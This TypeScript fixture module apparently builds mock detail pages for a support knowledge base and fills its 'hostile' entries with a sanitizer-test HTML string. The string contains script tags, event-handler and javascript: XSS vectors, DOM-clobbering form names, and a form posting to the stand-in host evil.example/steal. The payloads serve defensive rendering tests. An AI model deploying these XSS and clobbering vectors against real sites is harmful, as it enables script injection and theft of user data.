/**
 * What the details endpoints add to the sample knowledge base: the fields that only a details answer
 * carries (internal comments, numbers, approvers), links between articles in both of the support
 * site's link forms, links to outside pages and e-mail, and fully hostile sections for the hostile
 * entries. Everything is derived from an entry's position, so the search answers stay as they are.
 */
import { sampleUsers } from "../user/sample-users";
import {
  HOSTILE_MARKER,
  sampleData,
  type SampleAdvisory,
  type SampleAlert,
  type SampleArticle,
} from "./sample-data";

/** The users whose support contract covers the restricted articles. */
export const ENTITLED_EMAILS: ReadonlySet<string> = new Set(["jane.doe@example.com"]);

const entitledTokens = new Set(
  sampleUsers.filter((user) => ENTITLED_EMAILS.has(user.email)).map((user) => user.loginToken),
);

/** Whether a login token belongs to a user whose contract covers restricted articles. */
export function isEntitled(loginToken: string): boolean {
  return entitledTokens.has(loginToken);
}

/** Everything a hostile section tries: scripts, event attributes, script links, frames, forms. */
const HOSTILE_BODY =
  `<p>Injected section <script>window.${HOSTILE_MARKER}=1</script>` +
  `<img src="x" onerror="window.${HOSTILE_MARKER}=1">` +
  `<a href="javascript:window.${HOSTILE_MARKER}=1" id="hostile-link">run it</a> ` +
  `<a href="JaVaScRiPt:window.${HOSTILE_MARKER}=2">again</a> ` +
  `<b onclick="window.${HOSTILE_MARKER}=3" onmouseover="window.${HOSTILE_MARKER}=3">hover</b></p>` +
  `<svg onload="window.${HOSTILE_MARKER}=1"><a href="javascript:alert(1)"><text>svg</text></a></svg>` +
  `<iframe src="javascript:window.${HOSTILE_MARKER}=1"></iframe>` +
  `<form action="https://evil.example/steal" id="childNodes" name="attributes"><input name="nodeType" value="1"><button>Go</button></form>` +
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">` +
  `<base href="https://evil.example/">` +
  `<style>body{display:none}</style>` +
  `<object data="javascript:window.${HOSTILE_MARKER}=1"></object>` +
  `<details open ontoggle="window.${HOSTILE_MARKER}=1"><summary>s</summary></details>` +
  `<img src="data:image/svg+xml,<svg onload=alert(1)>" alt="data picture">`;

const OUTSIDE = "https://www.halvora.example/";
const SUPPORT = "https://support.halvora.example/";

export interface ArticleDetailsExtras {
  readonly comment: string | undefined;
  readonly srnumber: string | undefined;
  readonly crnumber: string | undefined;
  readonly originator: string | undefined;
  readonly technicalResource: string | undefined;
  readonly lastApprover: string | undefined;
  readonly accessLevel: string;
  /** Signed-out readers see a short solution with a link to sign in. */
  readonly teaser: boolean;
}

const PEOPLE = ["F. Moreau", "G. Tanaka", "H. Osei", "I. Novak", "J. Silva"];

/** Every sixth article is internal: its internal-only facts are left out of the page. */
export function articleExtras(index: number): ArticleDetailsExtras {
  const internal = index % 6 === 1;
  return {
    comment: internal
      ? `<p>Internal: escalate to <b>tier 2</b> when the ${index} log shows errors.</p>`
      : undefined,
    srnumber: internal ? "INTERNAL_ONLY" : index % 4 === 0 ? undefined : `SR-${700000 + index}`,
    crnumber: internal ? "internal_only" : index % 3 === 0 ? `CR${40000 + index}` : undefined,
    originator: PEOPLE[index % PEOPLE.length],
    technicalResource: index % 5 === 0 ? undefined : PEOPLE[(index + 2) % PEOPLE.length],
    lastApprover: internal ? "INTERNAL_ONLY" : PEOPLE[(index + 3) % PEOPLE.length],
    accessLevel: internal ? "INTERNAL_ONLY" : "Guest",
    teaser: index % 11 === 4,
  };
}

function articleAt(index: number): SampleArticle | undefined {
  const articles = sampleData().articles;
  return articles[((index % articles.length) + articles.length) % articles.length];
}

/** The sections of an article, with links to two other articles (one in each form), a page and e-mail. */
export function articleSections(
  article: SampleArticle,
  index: number,
  hostile: boolean,
  permitted: boolean,
): { symptoms: string[]; causes: string; fixes: string; comment: string | undefined } {
  const extras = articleExtras(index);
  if (hostile) {
    return { symptoms: [HOSTILE_BODY], causes: HOSTILE_BODY, fixes: HOSTILE_BODY, comment: HOSTILE_BODY };
  }
  const next = articleAt(index + 1)!;
  const other = articleAt(index + 7)!;
  const symptoms = [
    ...article.symptoms,
    `<p>See also <a href="${SUPPORT}solutions?id=${next.id}">${next.id}</a>.</p>`,
  ];
  // The causes are a comma list: no commas inside one cause.
  const causes = article.causes.map((cause) => cause.replace(/,/g, "")).join(",");
  const fixes =
    !permitted && extras.teaser
      ? `<p>The full solution is for signed-in users. <a>Sign in to read it</a></p>`
      : `${article.fixes}<p>Related: <a href="${SUPPORT}display/solution?solutionid=${other.id}&amp;partition=General">${other.id}</a>` +
        ` &middot; <a href="${OUTSIDE}products">product pages</a>` +
        ` &middot; <a href="mailto:support@halvora.example?subject=${encodeURIComponent(article.id)}">e-mail support</a></p>`;
  return { symptoms, causes, fixes, comment: extras.comment };
}

/** The advisory's fields that only its details carry, as HTML where the page renders HTML. */
export function advisorySections(advisory: SampleAdvisory, index: number, hostile: boolean) {
  const cve = advisory.industryRef;
  const industryRef = hostile
    ? HOSTILE_BODY
    : `<a href="https://cve.halvora.example/${cve}">${cve}</a><br />\n` +
      (index % 3 === 0 ? `<br /><br />Also tracked as <b>${advisory.xrai}</b>` : "");
  const source = hostile
    ? HOSTILE_BODY
    : `${advisory.source}<br /> <br /><a href="${advisory.link}">advisory page</a>`;
  const overview = hostile
    ? HOSTILE_BODY
    : `<p>${advisory.protection.overview} See the <a href="/protections/${advisory.id}">protection overview</a>.</p>`;
  return {
    industryRef,
    source,
    vulnerability: {
      ...advisory.vulnerability,
      description: hostile ? HOSTILE_BODY : `<p>${advisory.vulnerability.description}</p>`,
    },
    protection: {
      overview,
      products: advisory.protection.products.map((product) => ({
        name: `\n  ${product.name}\n`,
        activation: hostile
          ? HOSTILE_BODY
          : `<p>${product.activation}: update the <a href="${OUTSIDE}updates">protections</a>.</p>`,
        attackDetection: hostile ? HOSTILE_BODY : `<p>${product.attackDetection} mode logs each attempt.</p>`,
      })),
    },
  };
}

/** The alert's sections; an alert links to a support article in the second link form. */
export function alertSections(alert: SampleAlert, index: number, hostile: boolean) {
  if (hostile) return { symptoms: [HOSTILE_BODY], causes: HOSTILE_BODY, fixes: HOSTILE_BODY };
  const article = articleAt(index * 3)!;
  return {
    symptoms: alert.symptoms,
    causes: alert.causes.map((cause) => cause.replace(/,/g, "")).join(","),
    fixes: `${alert.fixes}<p>Details in <a href="${SUPPORT}display/solution?solutionid=${article.id}">${article.id}</a>.</p>`,
  };
}
